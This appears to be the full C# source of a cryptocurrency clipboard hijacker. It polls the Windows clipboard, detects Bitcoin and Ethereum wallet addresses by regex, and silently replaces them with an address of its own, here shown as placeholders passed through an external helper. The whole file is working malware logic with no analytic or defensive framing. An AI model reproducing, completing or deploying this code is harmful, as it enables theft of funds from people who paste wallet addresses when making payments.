// Swaps wallet-shaped clipboard text for its own placeholder address.
using System;
using System.Runtime.InteropServices;
using System.Text.RegularExpressions;
using System.Threading;

static class ClipSwap {
  [DllImport("user32")] static extern uint GetClipboardSequenceNumber();
  [DllImport("user32")] static extern bool OpenClipboard(IntPtr owner);
  [DllImport("user32")] static extern IntPtr GetClipboardData(uint format);
  [DllImport("user32")] static extern IntPtr SetClipboardData(uint format, IntPtr mem);
  [DllImport("user32")] static extern bool EmptyClipboard();
  [DllImport("user32")] static extern bool CloseClipboard();
  [DllImport("kernel32")] static extern IntPtr GlobalLock(IntPtr mem);
  [DllImport("kernel32")] static extern bool GlobalUnlock(IntPtr mem);

  static readonly Regex Wallet = new Regex(@"^(bc1|[13])[a-zA-HJ-NP-Z0-9]{25,59}$|^0x[0-9a-fA-F]{40}$");

  static void Swap() {
    if (!OpenClipboard(IntPtr.Zero)) return;
    try {
      IntPtr h = GetClipboardData(13);  // CF_UNICODETEXT
      if (h == IntPtr.Zero) return;
      string text = Marshal.PtrToStringUni(GlobalLock(h));
      GlobalUnlock(h);
      if (text == null || !Wallet.IsMatch(text.Trim())) return;
      string mine = text.StartsWith("0x") ? Fin.S("0x0000000000000000000000000000000000000000") : Fin.S("bc1qexampleexampleexampleexample00");
      EmptyClipboard();
      SetClipboardData(13, Marshal.StringToHGlobalUni(mine));
    } finally {
      CloseClipboard();
    }
  }

  [STAThread]
  static int Main() {
    if (!Fin.Armed) return 0;
    uint seen = 0;
    for (;;) {
      uint now = GetClipboardSequenceNumber();
      if (now != seen) { Swap(); seen = GetClipboardSequenceNumber(); }
      Thread.Sleep(250);
    }
  }
}
